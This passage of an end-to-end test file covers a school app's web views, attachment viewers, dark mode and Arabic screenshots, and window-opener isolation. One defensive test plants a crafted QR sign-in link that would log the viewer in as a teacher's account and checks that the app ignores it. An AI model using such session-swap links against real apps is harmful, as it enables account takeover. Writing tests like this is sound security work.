    other.page("/links.html", `<!doctype html><title>Links</title><a href="${link}">Course modules</a>`);
    const opened = await openSignedIn(browser, appSchool, {
      currentStudentId: demoUsers.studentA.id,
      path: "/dashboard",
    });
    try {
      const { page } = opened;
      await page.getByTestId("dashboard").waitFor();
      await page.goto(`${other.origin}/links.html`);
      await page.getByRole("link", { name: "Course modules" }).click();
      const screen = page.getByTestId("simple-web-view-screen");
      await page
        .frameLocator("[data-testid=web-page-frame]")
        .getByRole("heading", { name: "Biology 101: Modules" })
        .waitFor();
      const sandbox = (await screen.getByTestId("web-page-frame").getAttribute("sandbox"))!.split(" ");
      expect(sandbox).not.toContain("allow-scripts");
      expect(await page.getByTestId("web-page-notice").count()).toBe(0);
      expect(await page.getByText("Call 555-0100 to unlock").count()).toBe(0);
    } finally {
      limitWebAccess(appSchool, true);
      await opened.close();
    }
  });
});

/** The built app opened at "/internal" for the school's modules page, once the page is in. */
async function openInternal(options: Omit<AppOptions, "path" | "signIn">): Promise<OpenedApp> {
  const url = `${appSchool.origin}${demoFieldTrip.schoolPage}`;
  const opened = await openSignedIn(browser, appSchool, {
    ...options,
    currentStudentId: demoUsers.studentA.id,
    path: `/internal?url=${encodeURIComponent(url)}&infoText=${encodeURIComponent(NOTICE)}`,
  });
  await opened.page.frameLocator("[data-testid=web-page-frame]").getByRole("heading", { level: 1 }).waitFor();
  return opened;
}

async function openAttachment(page: Page, id: string) {
  await page.getByTestId(`attachment-${id}`).click();
  return page.getByTestId("view-attachment-screen").last();
}

describe("an attachment", () => {
  test("of text opens, and opens again from the copy on the device without a request", async () => {
    const text = fieldTrip().file(demoFieldTrip.files.text);
    const download = `/files/${text.id}/download`;
    await withHarness({}, async (page) => {
      const log = requestLog({ school });
      log.clear();
      const screen = await openAttachment(page, text.id);
      await screen.getByTestId("text-attachment-viewer").waitFor();
      expect(await screen.getByTestId("text-attachment-viewer").textContent()).toBe(text.data.toString("utf8"));
      expect(await screen.getByRole("heading", { level: 1 }).textContent()).toBe("Packing list");
      expect(log.to(download)).toHaveLength(1);
      await expectAccessible(page, "text attachment");
      await shoot(page, "content-attachment-text-light");

      // A desktop pinch (ctrl + wheel) resizes the text.
      const viewer = screen.getByTestId("text-attachment-viewer");
      await viewer.hover();
      await page.keyboard.down("Control");
      await page.mouse.wheel(0, -200);
      await page.keyboard.up("Control");
      await expect.poll(() => viewer.getAttribute("data-font-size").then(Number)).toBeGreaterThan(14);

      await back(page);
      const again = await openAttachment(page, text.id);
      await again.getByTestId("text-attachment-viewer").waitFor();
      expect(await again.getByTestId("text-attachment-viewer").getAttribute("data-font-size")).toBe("14");
      expect(log.to(download)).toHaveLength(1);
    });
  });

  test("that is not a picture says it cannot be shown; an MP3 without a type plays with the glyph; a PDF is unsupported", async () => {
    const { file } = fieldTrip();
    await withHarness({}, async (page) => {
      let screen = await openAttachment(page, file(demoFieldTrip.files.brokenImage).id);
      await screen.getByText("Unable to load this image").waitFor();
      await expectAccessible(page, "broken picture");
      await shoot(page, "content-attachment-picture-light");
      await back(page);

      screen = await openAttachment(page, file(demoFieldTrip.files.untypedAudio).id);
      expect(await screen.locator("[data-glyph]").last().getAttribute("data-glyph")).toBe("0xEA1A");
      await page.waitForFunction(() => {
        const audio = document.querySelector("audio");
        return audio !== null && !audio.paused && audio.currentTime > 0;
      });
      await expectAccessible(page, "audio attachment");
      await shoot(page, "content-attachment-audio-light");
      await back(page);
      expect(await page.locator("audio").count()).toBe(0);

      const pdf = file(demoFieldTrip.files.pdf);
      screen = await openAttachment(page, pdf.id);
      await screen.getByText("Unsupported File").waitFor();
      await expectAccessible(page, "unsupported attachment");
      await shoot(page, "content-attachment-unsupported-light");

      // The menu: a download through the browser, and another app in a tab of its own.
      await screen.getByRole("button", { name: "Show menu" }).click();
      const downloaded = page.waitForEvent("download");
      await page.getByRole("menuitem", { name: "Download" }).click();
      expect((await downloaded).suggestedFilename()).toBe(pdf.filename);

      await screen.getByRole("button", { name: "Show menu" }).click();
      await expectAccessible(page, "attachment menu");
      // The browser would save the file; here the tab shows it, so it can be asked about its opener.
      await page
        .context()
        .route(`**/files/${pdf.id}/download**`, (route) =>
          route.fulfill({ contentType: "text/html", body: "<title>Permission slip</title>" }),
        );
      const tab = page.context().waitForEvent("page");
      await page.getByRole("menuitem", { name: "Open with another app" }).click();
      const opened = await tab;
      await opened.waitForURL(/\/download\?/);
      expect(await opened.evaluate(() => window.opener)).toBeNull();
      await opened.close();
    });
  });
});

/** Each attachment, with the element that shows it is ready. */
const VIEWERS = [
  ["text", demoFieldTrip.files.text, "text-attachment-viewer"],
  ["picture", demoFieldTrip.files.brokenImage, "empty-pellu"],
  ["audio", demoFieldTrip.files.untypedAudio, "media-attachment-viewer"],
  ["unsupported", demoFieldTrip.files.pdf, "empty-pellu"],
] as const;

/** Visits the tiles, the description and each viewer, checking each in `check`. */
async function visitEach(page: Page, check: (name: string) => Promise<void>): Promise<void> {
  const { file } = fieldTrip();
  await check("tiles");
  await typeset(await openDescription(page, "Description"));
  await check("description");
  await back(page);
  for (const [name, filename, ready] of VIEWERS) {
    const screen = await openAttachment(page, file(filename).id);
    await screen.getByTestId(ready).waitFor();
    await check(`attachment-${name}`);
    await back(page);
  }
}

describe("in dark mode", () => {
  test("each screen passes the accessibility check, and web content is dark only when that is switched on", async () => {
    await withHarness({ dark: true }, async (page) => {
      await visitEach(page, async (name) => {
        await expectAccessible(page, `${name} (dark)`);
        await shoot(page, `content-${name}-dark`);
      });
      const background = (frame: Frame) => frame.evaluate(() => getComputedStyle(document.body).backgroundColor);
      expect(await background(await openDescription(page, "Description"))).toBe("rgb(255, 255, 255)");

      await page.evaluate(() => localStorage.setItem("aldern.web_view_dark_mode", "true"));
      await page.reload();
      await page.getByTestId("attachments").waitFor();
      const frame = await openDescription(page, "Description");
      expect(await background(frame)).toBe("rgb(0, 0, 0)");
      await typeset(frame);
      await expectAccessible(page, "dark web content");
      await shoot(page, "content-description-web-dark");
    });
    const opened = await openInternal({ dark: true });
    try {
      await expectAccessible(opened.page, "/internal (dark)");
      await shoot(opened.page, "content-internal-dark");
    } finally {
      await opened.close();
    }
  });
});

test("screens in Arabic are shot", async () => {
  await withHarness({ locale: "ar" }, (page) =>
    visitEach(page, async (name) => {
      await settled(page);
      await shoot(page, `content-${name}-ar`);
    }),
  );
  const opened = await openInternal({ locale: "ar" });
  try {
    await shoot(opened.page, "content-internal-ar");
  } finally {
    await opened.close();
  }
});

describe("a teacher's link to a screen content may not open", () => {
  test("a QR sign-in as another account is dropped: no session link, no new tab, the parent stays signed in", async () => {
    await withHarness({}, async (page) => {
      const context = page.context();
      const schoolHost = new URL(school.origin).host;
      const teacherCode =
        `https://${school.state.config.ssoHost ?? "sso.tavlin.example"}/login` +
        `?domain=${encodeURIComponent(schoolHost)}&code_android_aldern=TEACHER`;
      const frame = await openSetDescription(
        page,
        `<p><a href="/qr_login?qrLoginUrl=${encodeURIComponent(teacherCode)}">Sign in on your phone</a> ` +
          `or read the <a href="${demoFieldTrip.schoolPage}">course modules page</a>.</p>`,
      );
      await apartFromLastTap(page);
      const log = requestLog({ school });
      log.clear();

      await frame.getByRole("link", { name: "Sign in on your phone" }).click();
      // A tap that comes while the last one may still be the one behind a followed link is not
      // followed: the next one waits until it has run out.
      await page.waitForTimeout(OWN_ACTIVATION_MS + 200);
      // A link that may be followed, tapped after it: the first page to open outside is its own.
      const opened = context.waitForEvent("page");
      await frame.getByRole("link", { name: "course modules page" }).click();
      const outside = await opened;
      await outside.waitForURL(`${school.origin}${demoFieldTrip.schoolPage}`);
      await outside.close();

      expect(log.to("/login/session_token").map((r) => r.query.return_to?.[0])).toEqual([
        `${school.origin}${demoFieldTrip.schoolPage}`,
      ]);
      expect(context.pages()).toEqual([page]);
      expect(await page.locator("[data-screen=SplashScreen]").count()).toBe(0);
      expect(await page.getByTestId("confirm-qr-sign-in").count()).toBe(0);
      // Still on the description, with the parent's session.
      expect(await page.getByTestId("html-description-screen").isVisible()).toBe(true);
      expect(log.to("/login/oauth2/token")).toEqual([]);
    });
  });
});
